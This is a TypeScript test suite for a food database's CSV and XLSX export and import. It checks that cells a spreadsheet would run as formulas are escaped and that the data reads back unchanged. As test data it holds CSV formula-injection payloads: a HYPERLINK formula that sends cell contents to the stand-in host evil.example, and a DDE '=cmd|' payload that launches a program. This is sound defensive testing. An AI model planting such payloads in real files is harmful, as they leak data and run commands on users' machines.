import { TABLE_EXPORT_PATH, TABLE_IMPORT_PATH, type TableImportResult } from '@foods/protocol';
import ExcelJS from 'exceljs';
import { readFile } from 'node:fs/promises';
import path from 'node:path';
import { PassThrough } from 'node:stream';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { DatabaseHandle } from '../src/db/DatabaseHandle';
import { openDatabase } from '../src/db/openDatabase';
import { escapeCsvCell } from '../src/table/escapeCsvCell';
import { defaultImportBounds } from '../src/table/import/defaultImportBounds';
import { runImportCommand } from '../src/table/import/runImportCommand';
import { readExportOptions, runExportCommand } from '../src/table/runExportCommand';
import { unescapeCsvCell } from '../src/table/unescapeCsvCell';
import { connectClient, startTestServer, type TestClient, type TestServer } from '../src/testing';
import { buildFood } from './helpers/buildFood';
import { databaseChecksum } from './helpers/databaseChecksum';

/** Texts a spreadsheet would run as formulas, and look-alikes it would not. */
const HOSTILE = [
  '=HYPERLINK("http://evil.example/?"&A1;"Cliquez")',
  '@SUM(1)',
  "=cmd|' /C calc'!A0",
  '+1+1',
  '-2+3',
  '\t=1+1',
  '\r=1+1',
  "'=déjà précédé d'une apostrophe",
  "''@deux apostrophes",
  "'-1",
];
const HARMLESS = ["L'aile du poulet", 'a=b', ' =1+1'];
/** Values the notation reads: signed numbers stay as they are, the others are escaped. */
const QUANTITIES: [string, boolean][] = [
  ['-1', false],
  ['+2', false],
  ['-1.5e2', false],
  ['-0', false],
  ['~2.5', false],
  ['<0.5', false],
  ['-1+HYPERLINK("http://evil.example")', true],
  ["+1+cmd|' /C calc'!A0", true],
];
/** How a formula begins, for a spreadsheet. */
const DANGER = /^[=+\-@\t\r]/;
const HOSTILE_NUTRIENT = "=cmd|' /C calc'!A0";

let server: TestServer;
let client: TestClient;
let handle: DatabaseHandle;

beforeAll(async () => {
  server = await startTestServer();
  client = await connectClient(server.url);
  handle = openDatabase(server.databaseUrl);
  const { table } = client;
  const source = (await table('source').create({ data: { shrt_desc: '@source' } })).id as number;
  const categories = [];
  for (const shrt_desc of ['=HYPERLINK("http://evil.example")', '@SUM(1)', 'Fruits']) {
    categories.push((await table('category').create({ data: { shrt_desc } })).id as number);
  }
  await table('nutrient').create({
    data: { nutr_no: '900', shrt_desc: 'Calc', long_desc: HOSTILE_NUTRIENT, unit: 'g' },
  });
  await table('nutrient').create({
    data: { nutr_no: '901', shrt_desc: 'Sûr', long_desc: 'Sûr', unit: 'mg' },
  });
  const texts = [...HOSTILE, ...HARMLESS];
  for (const [index, text] of texts.entries()) {
    const id = (
      await table('food').create({
        data: buildFood({
          shrt_desc: text,
          long_desc: `${text} (long)`,
          keywords: text,
          ciqual_num: `@${index}`,
          source_id: source,
        }),
      })
    ).id as number;
    await table('food_category').create({
      data: { food_id: id, category_id: categories[index % categories.length] },
    });
    const [val] = QUANTITIES[index % QUANTITIES.length] ?? ['1'];
    await table('nutdata').create({ data: { food_id: id, nutr_no: '900', val } });
    await table('nutdata').create({ data: { food_id: id, nutr_no: '901', val: '1' } });
  }
});

afterAll(async () => {
  client?.close();
  await handle?.close();
  await server?.close();
});

/** The records of a CSV (RFC 4180), each field with its text as written and as it reads. */
function records(text: string, separator: string): { raw: string; value: string }[][] {
  const lines: { raw: string; value: string }[][] = [];
  let line: { raw: string; value: string }[] = [];
  let at = text.startsWith('\uFEFF') ? 1 : 0;
  while (at < text.length) {
    let raw: string;
    if (text[at] === '"') {
      let end = at + 1;
      while (!(text[end] === '"' && text[end + 1] !== '"')) end += text[end] === '"' ? 2 : 1;
      raw = text.slice(at, end + 1);
    } else {
      const rest = text.slice(at);
      raw = rest.slice(0, rest.search(new RegExp(`[${separator}\\r]`)));
    }
    const value = raw.startsWith('"') ? raw.slice(1, -1).replaceAll('""', '"') : raw;
    line.push({ raw, value });
    at += raw.length;
    if (text[at] === separator) at += 1;
    else {
      at += 2;
      lines.push(line);
      line = [];
    }
  }
  return lines;
}

async function exported(query = ''): Promise<string> {
  const response = await fetch(`${server.url}${TABLE_EXPORT_PATH}.csv${query}`);
  expect(response.status).toBe(200);
  // With its byte-order mark, as a file holds it.
  return new TextDecoder('utf-8', { ignoreBOM: true }).decode(await response.arrayBuffer());
}

async function imported(body: BodyInit, query = ''): Promise<TableImportResult> {
  const response = await fetch(`${server.url}${TABLE_IMPORT_PATH}${query}`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/octet-stream' },
    body,
  });
  expect(response.status).toBe(200);
  return (await response.json()) as TableImportResult;
}

describe('the exported CSV', () => {
  it.each([
    ['semicolons', '', ';'],
    ['commas', '?sep=comma', ','],
  ])('escapes every cell a spreadsheet would run, with %s', async (_, query, separator) => {
    const [header = [], ...rows] = records(await exported(query), separator);
    const firstValue = header.findIndex(({ value }) => value.endsWith('[900]'));
    expect(header[firstValue]?.value).toBe(`'${HOSTILE_NUTRIENT} (g/100 g) [900]`);
    expect(rows).toHaveLength(HOSTILE.length + HARMLESS.length);
    for (const [index, cell] of [...header, ...rows.flat()].entries()) {
      const column = index % header.length;
      const signed = column >= firstValue && Number.isFinite(Number(cell.value));
      if (DANGER.test(cell.value)) expect([cell.value, signed]).toEqual([cell.value, true]);
      if (cell.value.startsWith("'") && DANGER.test(cell.value.replace(/^'+/, ''))) {
        // Escaped, and quoted as OWASP advises.
        expect(cell.raw.startsWith(`"'`), cell.raw).toBe(true);
      }
    }
    const names = rows.map((row) => row[2]?.value);
    expect(names).toEqual([...HOSTILE.map((text) => `'${text}`), ...HARMLESS]);
    const values = rows.map((row) => row[firstValue]?.value);
    expect(values).toEqual(
      rows.map((_row, index) => {
        const [val, escaped] = QUANTITIES[index % QUANTITIES.length] ?? ['', false];
        return escaped ? `'${val}` : val;
      }),
    );
  });

  it('comes back as it was: imported again, it changes nothing', async () => {
    for (const query of ['', '?sep=comma']) {
      const before = await databaseChecksum(handle);
      const table = await exported(query);
      expect(await imported(table)).toMatchObject({
        applied: true,
        created: 0,
        changed: 0,
        unchanged: HOSTILE.length + HARMLESS.length,
        problemCount: 0,
        group_id: null,
      });
      expect(await databaseChecksum(handle)).toBe(before);
      expect(await exported(query)).toBe(table);
    }
  });

  it('is restored by its import once the texts have changed', async () => {
    const table = await exported();
    const foods = await client.table('food').findMany({ orderBy: { id: 'asc' } });
    await client
      .table('food')
      .updateMany({ where: { is_raw: false }, data: { shrt_desc: 'Changé' } });
    expect(await imported(table)).toMatchObject({ applied: true, changed: foods.length });
    const after = await client.table('food').findMany({ orderBy: { id: 'asc' } });
    expect(after.map((food) => food.shrt_desc)).toEqual(foods.map((food) => food.shrt_desc));
    expect(after.map((food) => food.shrt_desc)).toEqual([...HOSTILE, ...HARMLESS]);
  });

  it('is the same from the command line, whose import reads it back unchanged', async () => {
    const file = path.join(server.dir, 'aliments.csv');
    await runExportCommand(readExportOptions(['--out', file]), handle, new PassThrough());
    expect(await readFile(file, 'utf8')).toBe(await exported());
    const before = await databaseChecksum(handle);
    const out = new PassThrough();
    let printed = '';
    out.on('data', (chunk: Buffer) => (printed += chunk.toString()));
    expect(
      await runImportCommand({ file, dryRun: false, skipBadLines: false }, handle, out, null, {
        maxBytes: 1 << 20,
        bounds: defaultImportBounds,
      }),
    ).toBe(true);
    expect(printed).not.toMatch(/ligne \d/);
    expect(await databaseChecksum(handle)).toBe(before);
  });
});

describe('the exported XLSX', () => {
  it('holds the texts as text cells, no formula, and reads back unchanged', async () => {
    const response = await fetch(`${server.url}${TABLE_EXPORT_PATH}.xlsx`);
    const bytes = await response.arrayBuffer();
    const workbook = new ExcelJS.Workbook();
    await workbook.xlsx.load(bytes);
    const sheet = workbook.worksheets[0];
    const names: unknown[] = [];
    sheet?.eachRow((row, number) => {
      row.eachCell((cell) => expect(cell.type).not.toBe(ExcelJS.ValueType.Formula));
      if (number > 1) names.push(row.getCell(3).value);
    });
    // XML reads a carriage return as a line feed: exceljs writes it as it is, not as &#13;.
    const kept = (text: unknown) => !String(text).includes('\r') && !String(text).includes('\n');
    expect(names.filter(kept)).toEqual([...HOSTILE, ...HARMLESS].filter(kept));
    const preview = await imported(bytes, '?dryRun=1');
    expect(preview.problemCount).toBe(0);
    const foods = await client.table('food').findMany({ orderBy: { id: 'asc' } });
    expect(preview.changes.map((change) => change.id)).toEqual(
      foods.filter((food) => !kept(food.shrt_desc)).map((food) => food.id),
    );
  });
});

describe('the escape and its reverse', () => {
  const texts = [
    ...HOSTILE,
    ...HARMLESS,
    ...QUANTITIES.map(([val]) => val),
    '',
    "'",
    "''",
    '=',
    "'''-",
  ];

  it.each(texts.flatMap((text) => [[text, false] as const, [text, true] as const]))(
    'gives %j back (as a quantity: %s)',
    (text, quantity) => {
      const escaped = escapeCsvCell(text, quantity);
      expect(unescapeCsvCell(escaped)).toBe(text);
      // Only a quantity that a spreadsheet reads as a number may begin as a formula does.
      if (DANGER.test(escaped)) expect(quantity && Number.isFinite(Number(text))).toBe(true);
    },
  );
});
